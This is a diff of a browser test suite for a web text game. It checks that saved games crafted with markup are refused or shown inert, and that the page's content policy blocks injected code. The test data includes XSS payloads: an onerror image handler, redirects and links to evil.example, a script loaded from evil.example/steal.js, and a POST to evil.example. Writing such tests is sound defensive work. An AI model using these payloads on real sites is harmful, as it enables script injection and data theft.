@@ -13,31 +13,12 @@ import { settings } from '../frontend/settings.ts';
 import { startHeadlessGame } from '../test/headless-game.ts';
 import { ENDINGS, playSteps, road, stepsOf } from '../test/whole-game-road.ts';
 import { outputText, passTime, selectTab, typeCommand } from './browser.ts';
-import { reloadOnSaveWith, takeErrors as takeErrorsOf, takeReport as takeReportOf, type CraftedRecord } from './crafted-save.ts';
+import { declineReport, listenForViolations, reloadOnNextSave, reloadOnSaveWith, takeErrors, takeReport, violations, type CraftedRecord } from './crafted-save.ts';
 import { gameForEachTest } from './game-session.ts';
 
 const SECOND_MS = 1000;
 
-declare global {
-  interface Window {
-    violations?: string[];
-    ran?: string[];
-  }
-}
-
-/** Runs in the page before the app: each violation of its policy, as the page itself hears of it. */
-function listenForViolations(): void {
-  document.addEventListener('securitypolicyviolation', (event) => {
-    (window.violations ??= []).push(event.effectiveDirective + ' ' + event.blockedURI);
-  });
-}
-
 const game = gameForEachTest({ beforeApp: listenForViolations });
-
-const violations = () => game.page.evaluate(() => window.violations ?? []);
-
-const takeErrors = (expected: (error: string) => boolean) => takeErrorsOf(game, expected);
-const takeReport = () => takeReportOf(game);
 
 const HANDLER = '<img src=x onerror="document.title=\'injected\'">';
 const GURNEYS = idnameFor('gurneys');
@@ -53,12 +34,84 @@ describe('a saved game crafted to carry a handler', () => {
   ])('in %s fails to load, runs nothing, and a new game begins', async (_where, crafted, label) => {
     const { page } = game;
     await reloadOnSaveWith(page, crafted);
-    expect(await takeReport()).toEqual(['Failed to load game: The save holds markup the game never prints in ' + label + ': ' + HANDLER]);
+    expect(await takeReport(game)).toEqual(['Failed to load game: The save holds markup the game never prints in ' + label + ': ' + HANDLER]);
     expect(await page.locator('.confirmDialog').innerText()).toContain('Send error report?');
     expect(await outputText(page)).toContain('Open your eyes');
     expect(await outputText(page)).not.toContain('> open my eyes');
-    expect([await page.title(), await violations()]).toEqual(['Game (Mobile)', []]);
+    expect([await page.title(), await violations(game.page)]).toEqual(['Game (Mobile)', []]);
   });
+});
+
+const PLAYER = idnameFor('player');
+/** The "look in" verb, whose answer for a thing without its attribute is an expression of the thing's attributes. */
+const LOOK_IN = idnameFor('k9');
+
+/** Markup planted in what the player typed: each of these would act on the page if it were parsed. */
+const TYPED_MARKUP: [what: string, markup: string, selector: string][] = [
+  ['a picture with a handler', HANDLER, 'img[src="x"]'],
+  ['a refresh that sends the page elsewhere', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', 'meta[http-equiv="refresh"]'],
+  ['a link over the whole screen', '<a href="https://evil.example/" style="position:fixed;inset:0;z-index:99">tap</a>', 'a[href^="https://evil.example"]'],
+];
+
+/** Where typed text is printed: the records that make a reader print the queue, what the player does then, and where it shows. */
+const TYPED_TEXT_READERS: [reader: string, records: CraftedRecord[], line: string | null, shownIn: string][] = [
+  ['the status pane, naming the queue among the player\'s status lines',
+    [{ record: PLAYER + '.statusattributes=stringdictionary:1', subKeys: [['_k0', 'commandqueue'], ['_v0', '']] }], null, '#statusVars'],
+];
+
+/** A verb whose answer is an expression of the thing's attributes, made to print the queue: a save may not change it. */
+const QUEUE_PRINTING_VERB: CraftedRecord = { record: LOOK_IN + '.defaultexpression=string:object.commandqueue' };
+
+describe('a saved game crafted to plant markup in what the player typed', () => {
+  it.each(TYPED_TEXT_READERS.flatMap(([reader, records, line, shownIn]) =>
+    TYPED_MARKUP.map(([what, markup, selector]) => [reader, what, records, line, shownIn, markup, selector] as const)))(
+    'read by %s, %s: the page shows the text as typed, parses none of it, and saves and loads on',
+    async (_reader, _what, records, line, shownIn, markup, selector) => {
+      const { page } = game;
+      const address = page.url();
+      const queue: CraftedRecord = { record: PLAYER + '.commandqueue=stringlist:1', subKeys: [['_0', markup]] };
+      await reloadOnSaveWith(page, ...records, queue);
+      if (line) await typeCommand(page, line);
+      await passTime(page, SECOND_MS);
+      const shownText = () => page.locator(shownIn).evaluate((element) => element.textContent ?? '');
+      expect(await shownText()).toContain(markup);
+      const planted = () => page.locator(selector).count();
+      expect(await planted()).toBe(0);
+      expect([await page.title(), page.url(), await violations(page)]).toEqual(['Game (Mobile)', address, []]);
+
+      await reloadOnNextSave(page);
+      await passTime(page, SECOND_MS);
+      expect(await takeReport(game)).toEqual([]);
+      expect(await outputText(page)).toContain('> look');
+      if (line) expect(await shownText()).toContain(markup);
+      expect(await planted()).toBe(0);
+    },
+  );
+});
+
+describe('a saved game crafted to make a verb print what the player typed', () => {
+  it.each(TYPED_MARKUP)('%s: the load refuses it, nothing reaches the page, and the new game saves and loads on',
+    async (_what, markup, selector) => {
+      const { page } = game;
+      const address = page.url();
+      const queue: CraftedRecord = { record: PLAYER + '.commandqueue=stringlist:1', subKeys: [['_0', markup]] };
+      await reloadOnSaveWith(page, QUEUE_PRINTING_VERB, queue);
+      expect(await takeReport(game)).toEqual(['Failed to load game: The save changes what play never changes: ' + LOOK_IN + '.defaultexpression']);
+      await declineReport(page);
+      await typeCommand(page, 'open my eyes');
+      await typeCommand(page, 'look in me');
+      await passTime(page, SECOND_MS);
+      const planted = () => page.locator(selector).count();
+      expect(await planted()).toBe(0);
+      expect([await page.title(), page.url(), await violations(page)]).toEqual(['Game (Mobile)', address, []]);
+
+      await reloadOnNextSave(page);
+      await passTime(page, SECOND_MS);
+      expect(await takeReport(game)).toEqual([]);
+      expect(await outputText(page)).toContain('> look');
+      expect(await planted()).toBe(0);
+    },
+  );
 });
 
 describe('a saved game of the whole road, through the heart room to an ending', () => {
@@ -80,7 +133,7 @@ describe('a saved game of the whole road, through the heart room to an ending', 
     expect(shown).toContain('> x mirror');
     await typeCommand(page, 'look');
     expect((await paneText()).slice(shown.length)).toContain('You have achieved the Inferno ending.');
-    expect(await violations()).toEqual([]);
+    expect(await violations(game.page)).toEqual([]);
   });
 });
 
@@ -92,7 +145,7 @@ describe('the error report\'s question', () => {
       if (request.url() === settings.errorReportUrl) sent.push(request.method());
     });
     await reloadOnSaveWith(page, { record: GURNEYS + '.alias=string:' + HANDLER });
-    expect(await takeReport()).toEqual([expect.stringMatching(/^Failed to load game: /)]);
+    expect(await takeReport(game)).toEqual([expect.stringMatching(/^Failed to load game: /)]);
     const question = page.locator('.confirmDialog');
     await page.keyboard.press('Enter');
     await passTime(page, SECOND_MS);
@@ -128,38 +181,63 @@ describe('the page under its policy', () => {
     const confirmed = page.waitForEvent('dialog', (dialog) => dialog.message() === 'Error report sent successfully.');
     await page.getByRole('button', { name: 'Yes' }).click();
     await confirmed;
-    expect(await takeReport()).toEqual([expect.stringMatching(/^Failed to load game: /), 'Error report sent successfully.']);
-    expect(await violations()).toEqual([]);
+    expect(await takeReport(game)).toEqual([expect.stringMatching(/^Failed to load game: /), 'Error report sent successfully.']);
+    expect(await violations(game.page)).toEqual([]);
   });
 
-  it('blocks an injected handler and script, and whatever would load or post elsewhere', async () => {
+  it('refuses every string as HTML, script or script address, and blocks whatever would load or post elsewhere', async () => {
     const { page } = game;
     await page.route('https://www.youtube.com/**', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<p>player</p>' }));
-    await page.evaluate(async () => {
+    const refused = await page.evaluate(async () => {
       const ran = (what: string) => `(window.ran ??= []).push('${what}')`;
       const pane = document.getElementById('divOutput')!;
-      const picture = document.createElement('div');
-      picture.innerHTML = `<img src="img/icon.svg" onload="${ran('handler')}">`;
-      const loaded = new Promise((done) => picture.firstElementChild!.addEventListener('load', done));
-      pane.append(picture);
-      await loaded;
-      const script = document.createElement('script');
-      script.textContent = ran('inline script');
-      document.body.append(script);
-      const foreign = document.createElement('script');
-      foreign.src = 'https://evil.example/steal.js';
-      document.body.append(foreign);
-      pane.insertAdjacentHTML('beforeend', '<img src="https://evil.example/eye.png"><iframe src="https://evil.example/"></iframe>');
-      pane.insertAdjacentHTML('beforeend', '<iframe src="https://www.youtube.com/embed/x"></iframe>');
+      const attempts: [string, () => void][] = [
+        ['HTML with a handler', () => pane.insertAdjacentHTML('beforeend', `<img src="img/icon.svg" onload="${ran('handler')}">`)],
+        ['a handler set on an element', () => document.createElement('img').setAttribute('onload', ran('handler attribute'))],
+        ['an inline script', () => {
+          const script = document.createElement('script');
+          script.textContent = ran('inline script');
+          document.body.append(script);
+        }],
+        ['a script from another site', () => {
+          document.createElement('script').src = 'https://evil.example/steal.js';
+        }],
+        ['a frame\'s own document', () => {
+          document.createElement('iframe').srcdoc = `<script>${ran('srcdoc')}</script>`;
+        }],
+        ['a policy of its own', () => (window as unknown as { trustedTypes: { createPolicy(name: string, rules: object): void } })
+          .trustedTypes.createPolicy('mine', { createHTML: (html: string) => html })],
+      ];
+      const refusals = attempts.filter(([, attempt]) => {
+        try {
+          attempt();
+          return false;
+        } catch (failure) {
+          return failure instanceof TypeError;
+        }
+      }).map(([what]) => what);
+      const append = (tag: 'img' | 'iframe', address: string) => {
+        const element = document.createElement(tag);
+        element.src = address;
+        pane.append(element);
+      };
+      append('img', 'https://evil.example/eye.png');
+      append('iframe', 'https://evil.example/');
+      append('iframe', 'https://www.youtube.com/embed/x');
       await fetch('https://evil.example/post', { method: 'POST' }).catch(() => {});
+      return refusals;
     });
     await passTime(page, SECOND_MS);
+    expect(refused).toEqual([
+      'HTML with a handler', 'a handler set on an element', 'an inline script', 'a script from another site', 'a frame\'s own document', 'a policy of its own',
+    ]);
     expect(await page.evaluate(() => window.ran ?? [])).toEqual([]);
-    expect(new Set(await violations())).toEqual(new Set([
-      'script-src-attr inline', 'script-src-elem inline', 'script-src-elem https://evil.example/steal.js',
+    const sink = 'require-trusted-types-for trusted-types-sink';
+    expect((await violations(page)).sort()).toEqual([
+      sink, sink, sink, sink, sink, 'trusted-types trusted-types-policy',
       'img-src https://evil.example/eye.png', 'frame-src https://evil.example', 'connect-src https://evil.example/post',
-    ]));
-    const refusals = takeErrors((error) => error.startsWith('console: '));
-    expect(refusals.filter((refusal) => !refusal.includes('Content Security Policy'))).toEqual([]);
+    ].sort());
+    const refusals = takeErrors(game, (error) => error.startsWith('console: '));
+    expect(refusals.filter((refusal) => !/Content Security Policy|Trusted|trusted-types/.test(refusal))).toEqual([]);
   });
 });
